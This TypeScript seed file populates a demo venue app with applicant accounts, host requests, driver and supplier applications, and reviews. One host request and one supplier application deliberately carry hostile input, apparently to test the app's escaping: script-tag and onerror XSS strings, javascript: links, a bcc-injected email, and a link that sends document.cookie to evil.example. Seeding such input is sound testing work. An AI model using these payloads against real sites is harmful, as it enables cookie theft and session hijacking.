// The demo venue's applicants, and the rest of its events side: host requests and applications in
// every state (one of each written by somebody hostile), reviews of every star count, and the
// simulator's occasional new application or review. The venue's first events, requests, applications
// and reviews are in ./community.ts.
import { newId } from '../../core/paths';
import type { DocData } from '../../core/values';
import { Accounts } from '../auth/accounts';
import type { StoreLike } from '../auth/deps';
import { hashPassword } from '../auth/password';
import type { ServerSettings, Tx } from '../types';
import type { Day } from './people';

/**
 * Guests who applied to drive or supply, with accounts of their own so that approving them works as it
 * does for a real applicant. Fixed uids let the seeded applications name them before the accounts exist.
 */
export const APPLICANTS = {
  bongani: {
    uid: 'demo-applicant-bongani',
    email: 'bongani@sirelo.test',
    name: 'Bongani Zulu',
    phone: '+27735550404',
  },
  fatima: {
    uid: 'demo-applicant-fatima',
    email: 'fatima@sirelo.test',
    name: 'Fatima Isaacs',
    phone: '+27745550505',
  },
  gogo: { uid: 'demo-applicant-gogo', email: 'eggs@sirelo.test', name: 'Gogo Mabena', phone: '+27765550606' },
  ayanda: {
    uid: 'demo-applicant-ayanda',
    email: 'ayanda@sirelo.test',
    name: 'Ayanda Dlamini',
    phone: '+27715550808',
  },
} as const;

/** Creates (or puts back) the applicants' guest accounts; run after the venue's own accounts. */
export async function seedApplicantAccounts(store: StoreLike, settings: ServerSettings): Promise<void> {
  const accounts = new Accounts(store.db);
  const people = Object.values(APPLICANTS);
  const hashes = await Promise.all(people.map(() => hashPassword(settings.demoPassword)));
  people.forEach((a, i) => {
    const input = {
      uid: a.uid,
      email: a.email,
      phone: a.phone,
      passwordHash: hashes[i],
      displayName: a.name,
      role: null,
      google: false,
    };
    if (accounts.get(a.uid)) accounts.restore(a.uid, input);
    else accounts.create(input);
  });
}

const HOSTILE_LINK = 'javascript:fetch("https://evil.example/?c="+document.cookie)';
const SCRIPT_TEXT = '<script>alert("hacked")</script><img src=x onerror=alert(1)>';

/** Everything of this file's part of the demo day, inside the seed's one transaction. */
export function seedEvents(day: Day): void {
  const { tx, past } = day;
  const hosts: DocData[] = [
    {
      status: 'accepted',
      name: 'Sizwe Ngcobo',
      phone: '061 555 0909',
      email: 'sizwe@example.com',
      eventName: 'Maskandi Sunday',
      category: 'Live music & jazz',
      preferredDate: 'First Sunday of the month',
      expectedGuests: 60,
      about: 'A maskandi band with dancers; we need a small stage and power.',
      link: 'https://example.com/maskandi',
      createdAt: past(12_000),
    },
    {
      name: 'Unknown sender',
      phone: 'javascript:alert(1)',
      email: 'x@y.com?bcc=everyone@example.com',
      eventName: SCRIPT_TEXT,
      category: 'Comedy nights',
      preferredDate: '',
      expectedGuests: '',
      about: `Click my link for free tickets ${SCRIPT_TEXT}`,
      link: HOSTILE_LINK,
      createdAt: past(120),
    },
  ];
  for (const h of hosts) tx.set(`hostApplications/${newId()}`, h);
  const applications: DocData[] = [
    {
      type: 'driver',
      status: 'new',
      uid: APPLICANTS.ayanda.uid,
      name: APPLICANTS.ayanda.name,
      phone: '071 555 0808',
      email: APPLICANTS.ayanda.email,
      area: 'Khayelitsha',
      vehicle: 'White Toyota Etios',
      vehicleReg: 'CA 808-123',
      licence: 'Code B, 6 years',
      availability: 'Weekends',
      experience: 'I know every road from the airport to Sea Point.',
      createdAt: past(90),
    },
    {
      type: 'supplier',
      status: 'new',
      name: SCRIPT_TEXT,
      business: '',
      phone: '0800 HACKED',
      email: 'javascript:alert(1)',
      area: '<b>Everywhere</b>',
      supplies: SCRIPT_TEXT,
      deliveryDays: 'Daily',
      products: 'Click the link',
      link: HOSTILE_LINK,
      createdAt: past(60),
    },
    {
      type: 'driver',
      status: 'declined',
      name: 'Kyle Jacobs',
      phone: '082 555 1010',
      email: 'kyle@example.com',
      area: 'Bellville',
      vehicle: 'Motorbike',
      vehicleReg: '',
      licence: 'Learner’s licence',
      availability: 'Nights',
      experience: '',
      decisionNote: 'We need a full licence for deliveries.',
      createdAt: past(30_000),
    },
  ];
  for (const a of applications) tx.set(`applications/${newId()}`, a);
  const reviews: [number | null, string, string, string, string, boolean][] = [
    [2, 'stay', 'The dorm was noisy until late.', 'Pierre', 'France', false],
    [0, 'food', 'Never got my order.', '', '', false],
    [4.5, 'tour', 'Cape Point in one day, great value.', 'Lena', 'Sweden', false],
    [3.5, 'food', 'Good potjie, small portions.', 'Sam', '', false],
    [null, 'other', 'Nice people at reception.', 'Guest', 'Kenya', false],
  ];
  reviews.forEach(([rating, group, text, name, country, hidden], i) => {
    tx.set(`reviews/${newId()}`, {
      ...(rating === null ? {} : { rating }),
      group,
      text,
      name,
      country,
      hidden,
      createdAt: past(1000 + i * 1300),
    });
  });
}

const SIM_REVIEWS: [number, string, string, string, string][] = [
  [5, 'food', 'The bunny chow was huge and so good.', 'Jonas', 'Germany'],
  [4, 'stay', 'Clean rooms and a friendly crew.', 'Aisha', 'Nigeria'],
  [3, 'tour', 'Nice trip, the bus was late.', 'Megan', 'Ireland'],
  [5, 'stay', 'Sundowners on the stoep every night!', 'Charlotte', 'Australia'],
];
const SIM_SUPPLIERS: [string, string, string, string][] = [
  ['Lindiwe Mthembu', 'Lindi’s Veg Box', '072 555 2020', 'Spinach, tomatoes and onions'],
  ['Riaan Venter', 'Karoo Lamb Direct', '083 555 3030', 'Lamb chops and shoulder'],
  ['Nomsa Khoza', 'Township Bakes', '074 555 4040', 'Vetkoek and bread rolls'],
];

/** Now and then a guest reviews their stay or somebody applies; gives the new document's path. */
export async function demoCommunityMove(
  store: { runTransaction<T>(fn: (tx: Tx) => Promise<T>): Promise<T> },
  rng: () => number,
): Promise<string> {
  const choose = <T>(items: readonly T[]): T => items[Math.floor(rng() * items.length) % items.length];
  return store.runTransaction(async (tx) => {
    const now = tx.now;
    if (rng() < 0.5) {
      const [rating, group, text, name, country] = choose(SIM_REVIEWS);
      const path = `reviews/${newId()}`;
      tx.set(path, { rating, group, text, name, country, hidden: false, createdAt: now });
      return path;
    }
    // A driver application from an applicant who does not drive yet (an applicant's user document is
    // written when they are approved), else a supplier's.
    const people = Object.values(APPLICANTS);
    const users = await Promise.all(people.map((p) => tx.get(`users/${p.uid}`)));
    const free = people.filter((_p, i) => typeof users[i]?.role !== 'string');
    const path = `applications/${newId()}`;
    if (free.length > 0 && rng() < 0.5) {
      const who = choose(free);
      tx.set(path, {
        type: 'driver',
        status: 'new',
        uid: who.uid,
        name: who.name,
        phone: who.phone,
        email: who.email,
        area: 'Cape Town',
        vehicle: 'Silver Hyundai i10',
        vehicleReg: 'CA 555-000',
        licence: 'Code B',
        availability: 'Evenings',
        experience: 'Happy to deliver.',
        createdAt: now,
      });
    } else {
      const [name, business, phone, supplies] = choose(SIM_SUPPLIERS);
      tx.set(path, {
        type: 'supplier',
        status: 'new',
        name,
        business,
        phone,
        email: '',
        area: 'Cape Flats',
        supplies,
        deliveryDays: 'Tuesday and Friday',
        products: supplies,
        link: '',
        createdAt: now,
      });
    }
    return path;
  });
}
